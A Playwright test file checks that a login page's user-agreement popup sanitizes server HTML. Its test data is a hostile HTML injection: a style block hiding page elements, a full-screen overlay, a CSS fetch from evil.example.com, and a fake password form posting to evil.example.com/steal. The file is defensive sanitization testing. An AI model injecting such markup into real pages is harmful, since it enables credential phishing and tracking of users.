import type { Page } from '@playwright/test'
import { expect, test } from './support'

// Server HTML may format its own text, nothing more. An agreement text that tries to restyle the
// app, cover it, fetch from an outside host through CSS, or pose as a sign-in form.

const hostile =
  '<style>h1, .login_title { display: none !important } body::after { content: "假冒"; }</style>' +
  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #fff">全屏遮罩</div>' +
  '<p style="background: url(https://evil.example.com/track.gif); color: #c00">第一条 协议正文</p>' +
  '<form action="https://evil.example.com/steal"><input type="password" name="pw" placeholder="请再次输入密码"><button>确认</button></form>' +
  '<div class="van-overlay">借用的遮罩</div>'

async function openAgreement(page: Page) {
  await page.goto('/m/#/member/login')
  await page.getByText('《用户协议》').click()
  await expect(page.getByText('第一条 协议正文')).toBeVisible()
}

test('an agreement cannot restyle, cover or fetch, and brings no form', async ({ page, mock }) => {
  await mock.force('agreement', { code: 200, data: { agreement: hostile, privacy: '' } })
  const outside: string[] = []
  await page.route('https://evil.example.com/**', (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  await openAgreement(page)
  const text = page.locator('.login_agreement_text')
  // the text keeps its own colour, and nothing of the app's look changed
  await expect(text.getByText('第一条 协议正文')).toHaveCSS('color', 'rgb(204, 0, 0)')
  await expect(page.locator('style', { hasText: 'login_title' })).toHaveCount(0)
  await expect(text.locator('form, input, button')).toHaveCount(0)
  await expect(text.getByText('全屏遮罩')).toHaveCSS('position', 'static')
  await expect(text.getByText('借用的遮罩')).toHaveCSS('position', 'static')

  // the popup's own back arrow is not covered, and the page behind it looks as before
  await page.getByRole('dialog').getByRole('button', { name: '返回' }).click()
  await expect(page.getByRole('heading', { name: '制造商用户登录' })).toBeVisible()
  expect(outside).toEqual([])
})
